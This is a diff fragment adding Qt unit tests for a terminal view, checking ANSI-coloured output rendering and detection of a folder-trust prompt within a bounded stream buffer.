+        fixture.feed("\x1b[3" + QByteArray::number(i % 7 + 1) + "mrow " + QByteArray::number(i) + "\x1b[0m tail\r\n"
+                     + (i % 3 == 0 ? "" : "\r\n"));
+        if (i % 2 == 0)
+            fixture.feed("\x1b[6;4Hmid " + QByteArray::number(i) + "\x1b[12;1H\r\n");
+        fixture.view->flushDamage(); // the frame, now
+        QApplication::processEvents();
+        QVERIFY2(matches(), qPrintable(QStringLiteral("after chunk %1").arg(i)));
+    }
+}
+
+void TerminalViewTest::trustTail()
+{
+    Fixture fixture;
+    QList<std::optional<TalvoCore::Claude::ClaudePrompts::TrustDialog>> results;
+    fixture.view->onTrustDialog = [&](std::optional<TalvoCore::Claude::ClaudePrompts::TrustDialog> result) { results << result; };
+    const QByteArray prompt("Do you trust this folder?\r\n\xe2\x9d\xaf No, exit\r\n  Yes, I trust this folder\r\n");
+
+    // Not watching: nothing kept, nothing checked.
+    fixture.feed(prompt);
+    QVERIFY(fixture.view->trustStream.isEmpty());
+
+    fixture.view->watchTrust = true;
+    fixture.feed(QByteArray(20000, 'x'));
+    QCOMPARE(fixture.view->trustStream.size(), qsizetype(8192));
+    // Many chunks in one turn of the event loop give one check.
+    fixture.feed(QByteArray(3000, 'y'));
+    fixture.feed(prompt);
+    QCOMPARE(fixture.view->trustStream.size(), qsizetype(8192 + 3000 + prompt.size()));
+    QTRY_COMPARE(results.size(), 1);
+    QCOMPARE(results.first(), std::optional(TalvoCore::Claude::ClaudePrompts::TrustDialog::noSelected));
+
+    // The prompt pushed out of the last 4096 bytes is no longer seen.
+    fixture.feed(QByteArray(4096, 'z'));
+    QTRY_COMPARE(results.size(), 2);
+    QCOMPARE(results.last(), std::nullopt);
+
+    fixture.view->stopWatchingTrust();
+    fixture.feed(prompt);
+    QTest::qWait(20);
+    QCOMPARE(results.size(), 2);
+    QVERIFY(fixture.view->trustStream.isEmpty());
+}
+
+QTEST_MAIN(TerminalViewTest)
+#include "TerminalViewTest.moc"
